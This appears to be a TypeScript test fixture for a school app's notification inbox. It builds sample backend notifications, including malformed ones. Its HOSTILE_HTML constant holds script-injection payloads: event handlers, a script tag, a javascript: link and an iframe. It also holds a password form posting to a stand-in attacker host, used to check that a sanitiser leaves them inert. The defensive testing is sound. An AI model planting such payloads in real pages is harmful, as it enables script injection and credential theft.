import type { SampleAccount } from '../accounts';
import { SAMPLE_FILE_HOST } from '../shared/files';

/** The member of staff who sends the sample notifications. */
const SENDER_STAFF_ID = 3001;

export const NOTIFICATION_PICTURES = {
  diagram: `${SAMPLE_FILE_HOST}/files/fractions-diagram.png`,
  photo: `${SAMPLE_FILE_HOST}/files/school-photo.JPG?v=2`,
} as const;

/** The file of the file notification, and the icon the backend names for it. */
export const NOTIFICATION_FILE = {
  address: `${SAMPLE_FILE_HOST}/files/report-card.pdf`,
  name: 'First term report card',
  icon: `${SAMPLE_FILE_HOST}/icons/pdf.png`,
} as const;

/** Script, frames, forms, handlers and a script link: none of it may run or show as more than text. */
export const HOSTILE_HTML =
  '<p>Reminder: bring your sports kit on Tuesday.<img src="x" onerror="window.__inboxHacked=\'img\'"></p>' +
  '<script>window.__inboxHacked=\'script\'</script>' +
  '<iframe src="https://evil.sample.test/frame"></iframe>' +
  '<p><a href="javascript:window.__inboxHacked=\'link\'">Open the timetable</a></p>' +
  '<form action="https://evil.sample.test/steal"><input name="password" placeholder="Your password"><button>Send</button></form>' +
  '<div onclick="window.__inboxHacked=\'click\'" style="position:fixed;inset:0;background:red">Tap anywhere</div>';

/**
 * The backend writes a list of addresses as the text of a JSON array and cuts it at its commas,
 * so the parts keep the brackets and quotes: ["a", "b"] becomes '["a"' and '"b"]'.
 */
function asOddTextParts(addresses: readonly string[]): string[] {
  return JSON.stringify(addresses).split(',');
}

const LONG_DESCRIPTION =
  'Photos of the maths week: the fractions workshop in the hall, the puzzle corner and the prize-giving. ' +
  'Thank you to every family who came to help. More pictures are on the school site, and the winning posters ' +
  'stay on the first-floor walls until the end of the month.';

/** A notification as the school backend writes it. */
interface SampleNotificationJson {
  readonly Id?: number;
  readonly DateAdded: string;
  readonly [field: string]: unknown;
}

/**
 * The notifications of an account, newest first, as the school backend writes them: pictures,
 * a file, HTML texts (for the student one of them hostile), a hidden one (id 0), one without an
 * id and with a date that cannot be read, and one whose kind is written in lower case (so it is HTML).
 */
export function sampleNotificationsOf(account: SampleAccount): SampleNotificationJson[] {
  const addressee = { UserId: account.userId, UserRole: account.userType };
  const common = { ...addressee, MStatus: 'Sent', Staff_id: SENDER_STAFF_ID, IsHide: false };
  // Only the student's: a browser reports each handler in it to the page's policy as the sanitiser
  // parses it (inertly), and the other accounts keep the policy's report empty.
  const hostile = { Id: 1305, ...common, MessageBody: HOSTILE_HTML, DateAdded: '2025-10-09T16:45:00', Mdescription: '', imagesPath: [] };
  return [
    {
      Id: 1301,
      ...common,
      MessageBody: '',
      DateAdded: '2025-10-14T14:07:00',
      MType: 'Image',
      Mdescription: LONG_DESCRIPTION,
      imagesPath: asOddTextParts([NOTIFICATION_PICTURES.diagram, NOTIFICATION_PICTURES.photo, `${NOTIFICATION_PICTURES.diagram}?copy=2`]),
      fileExt: '',
    },
    {
      Id: 1302,
      ...common,
      MessageBody: NOTIFICATION_FILE.address,
      DateAdded: '2025-10-13T09:30:00',
      MType: 'File',
      Mdescription: NOTIFICATION_FILE.name,
      imagesPath: [],
      fileExt: NOTIFICATION_FILE.icon,
    },
    {
      Id: 1303,
      ...common,
      MessageBody:
        '<h3>Science fair</h3><p>Projects are due on <strong>Friday 24 October</strong>. Read the ' +
        '<a href="https://school.sample.test/science-fair">fair page</a> or write to ' +
        '<a href="mailto:office@greenvalley.sample.test">the office</a>.</p><ul><li>Poster</li><li>Model or experiment</li></ul>',
      DateAdded: '2025-10-12T00:05:00',
      MType: 'Text',
      Mdescription: '',
      imagesPath: [],
      fileExt: '',
    },
    {
      Id: 0,
      ...common,
      MessageBody: '<p>A draft the school has not sent.</p>',
      DateAdded: '2025-10-11T10:00:00',
      MType: 'Text',
      imagesPath: [],
    },
    {
      Id: 1304,
      ...common,
      MessageBody: '',
      DateAdded: '2025-10-10T12:30:00',
      MType: 'Image',
      Mdescription: 'Our new library opens on Monday.',
      imagesPath: asOddTextParts([NOTIFICATION_PICTURES.photo]),
      fileExt: '',
    },
    ...(account.userType === 'Student' ? [hostile] : []),
    {
      Id: 1306,
      ...common,
      MessageBody: '<p>The canteen menu for next week is on the notice board.</p>',
      DateAdded: '2025-10-08T08:15:00',
      MType: 'image',
      imagesPath: [],
    },
    {
      ...common,
      MessageBody: '<p>Welcome back to a new school year!</p>',
      DateAdded: '01/09/2025 08:00',
      MType: 'Text',
    },
  ];
}

/** The sample notifications that copies are made of: none hostile, hidden or with an unreadable date. */
const ORDINARY_IDS: ReadonlySet<number> = new Set([1301, 1302, 1303, 1304, 1306]);
const HOUR_MS = 3_600_000;

/**
 * An inbox of `count` notifications (a large one): the account's own, then copies of its ordinary ones
 * in turn, each with an id of its own and an hour older than the one before.
 */
export function manySampleNotificationsOf(account: SampleAccount, count: number): SampleNotificationJson[] {
  const own = sampleNotificationsOf(account);
  const ordinary = own.filter((notification) => notification.Id !== undefined && ORDINARY_IDS.has(notification.Id));
  const oldest = Date.parse('2025-09-01T08:00:00Z');
  const copies = Array.from({ length: Math.max(0, count - own.length) }, (_, index) => ({
    ...ordinary[index % ordinary.length],
    Id: 20_000 + index,
    DateAdded: new Date(oldest - (index + 1) * HOUR_MS).toISOString().slice(0, 19),
  }));
  return [...own, ...copies];
}
